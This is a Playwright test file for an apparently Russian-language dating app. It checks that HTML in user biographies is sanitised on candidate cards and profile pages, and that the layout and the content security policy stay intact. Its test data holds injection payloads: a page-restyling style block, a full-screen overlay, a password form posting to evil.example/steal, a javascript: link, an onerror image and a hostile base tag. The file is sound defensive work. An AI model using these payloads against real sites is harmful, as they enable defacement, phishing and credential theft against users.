// A person's biography is their own HTML, drawn on other people's screens: it may format its text,
// nothing more. A bio that tries to restyle the page, cover it, ask for a password or run a script
// must leave the viewer's page as it was, and cause no refusals of the page's security policy.
import { expect, test, type Page } from '@playwright/test';
import { screenshotsOf, signInThroughUi } from '../support/app';
import { candidatesWorld, type TestPerson } from '../support/service';

const snap = screenshotsOf('user-html');

const HOSTILE_BIO = [
  '<b>Привет</b>',
  '<style>nav{display:none!important}body{background:rgb(255,0,0)!important}</style>',
  '<div style="position:fixed;inset:0;z-index:2147483647;background:#000;color:#0f0">Накрыло</div>',
  '<form action="https://evil.example/steal"><input name="password" placeholder="Пароль"><button>Войти</button></form>',
  '<a href="javascript:alert(1)">жми</a> <a href="https://example.org/">сайт</a>',
  // Refused by the page's policy even where nothing runs them, and reported, unless parsed out of the page.
  '<img src="x" onerror="document.title=1"><base href="https://evil.example/">',
].join('');

/** Content-Security-Policy refusals the pages meet, with the directive and the file that caused them. */
async function recordPolicyViolations(page: Page): Promise<string[]> {
  const seen: string[] = [];
  await page.exposeFunction('reportPolicyViolation', (line: string) => seen.push(line));
  await page.addInitScript(() => {
    document.addEventListener('securitypolicyviolation', (e) => {
      const report = (window as unknown as { reportPolicyViolation: (line: string) => void }).reportPolicyViolation;
      report(`${e.violatedDirective} by ${e.sourceFile || e.blockedURI}:${e.lineNumber} ${e.sample}`);
    });
  });
  return seen;
}

/** Where the page's own pieces are, and whether a bio's markup got anywhere it should not. */
async function layoutOf(page: Page, pieces: string[]) {
  return page.evaluate((names) => {
    // The text a screen reader reads: what is hidden from it (the drawn sex letter) does not count.
    const spoken = (node: Node): string =>
      node instanceof Element
        ? node.getAttribute('aria-hidden') === 'true'
          ? ''
          : Array.from(node.childNodes, spoken).join('')
        : (node.textContent ?? '');
    const boxes = names.map((name) => {
      const el = Array.from(document.querySelectorAll<HTMLElement>('button, nav, h1')).find(
        (e) => (e.getAttribute('aria-label') ?? spoken(e)) === name,
      );
      if (!el) return `${name}: missing`;
      const r = el.getBoundingClientRect();
      // What a tap at its centre reaches: the piece itself, not something laid over it.
      const hit = document.elementFromPoint(r.x + r.width / 2, r.y + r.height / 2);
      return `${name}: ${Math.round(r.x)},${Math.round(r.y)} ${Math.round(r.width)}x${Math.round(r.height)}${hit && el.contains(hit) ? '' : ' covered'}`;
    });
    const bios = Array.from(document.querySelectorAll('.html-text'));
    return {
      boxes,
      background: getComputedStyle(document.body).backgroundColor,
      foreign: bios.flatMap((b) =>
        Array.from(b.querySelectorAll('style, form, input, button, img, [style], [onclick]')).map((e) => e.outerHTML),
      ),
      links: bios.flatMap((b) =>
        Array.from(b.querySelectorAll('a')).map(
          (a) => `${a.getAttribute('href') ?? '(no address)'} ${a.getAttribute('rel') ?? ''}`,
        ),
      ),
      text: bios.map((b) => b.textContent ?? ''),
    };
  }, pieces);
}

async function openCardProfile(page: Page) {
  await page
    .getByRole('group', { name: 'Кандидаты' })
    .locator('[data-top="true"]')
    .getByRole('button', { name: 'Глеб, 87' })
    .click();
  await expect(page.getByRole('heading', { level: 1, name: 'Глеб, мужчина, 87' })).toBeVisible();
}

test('a bio with a style, an overlay, a form and a script link shows as formatted text on the card and the profile', async ({
  page,
  baseURL,
}) => {
  const violations = await recordPolicyViolations(page);
  const { user, candidates } = await candidatesWorld(baseURL, 87, ['Глеб']);
  const [gleb] = candidates as [TestPerson];
  await signInThroughUi(page, user.email, user.password);
  await expect(page.getByRole('button', { name: 'Глеб, 87' })).toBeVisible();
  const homePieces = ['Вкладки', 'Пропустить', 'Супер лайк', 'Нравится'];
  const profilePieces = ['Назад', 'Ещё', 'Глеб, мужчина, 87'];
  const before = await layoutOf(page, homePieces);
  await openCardProfile(page);
  const profileBefore = await layoutOf(page, profilePieces);
  await page.goBack();

  const r = await gleb.api.updateProfile({ bio: HOSTILE_BIO });
  expect(r.isOk).toBe(true);
  // Showing the people tab again fetches the batch anew, with the new bio.
  await page.getByRole('navigation', { name: 'Вкладки' }).getByRole('button', { name: 'Идеи' }).click();
  await page.getByRole('navigation', { name: 'Вкладки' }).getByRole('button', { name: 'Люди' }).click();
  const card = page.getByRole('button', { name: 'Глеб, 87' });
  await expect(card).toContainText('ПриветНакрылоВойтижми сайт');
  await expect(card.locator('.html-text b')).toHaveText('Привет');
  const after = await layoutOf(page, homePieces);
  expect(after.boxes).toEqual(before.boxes);
  expect(after.background).toBe(before.background);
  expect(after.foreign).toEqual([]);
  expect(after.links).toEqual(['(no address) ', 'https://example.org/ noopener noreferrer']);
  await snap(page, 'card');

  await openCardProfile(page);
  const bio = page.getByRole('main').locator('.html-text');
  await expect(bio).toHaveText('ПриветНакрылоВойтижми сайт');
  const profile = await layoutOf(page, profilePieces);
  expect(profile.boxes).toEqual(profileBefore.boxes);
  expect(profile.background).toBe(profileBefore.background);
  expect(profile.foreign).toEqual([]);
  await bio.scrollIntoViewIfNeeded();
  await snap(page, 'profile');

  expect(violations).toEqual([]);
});
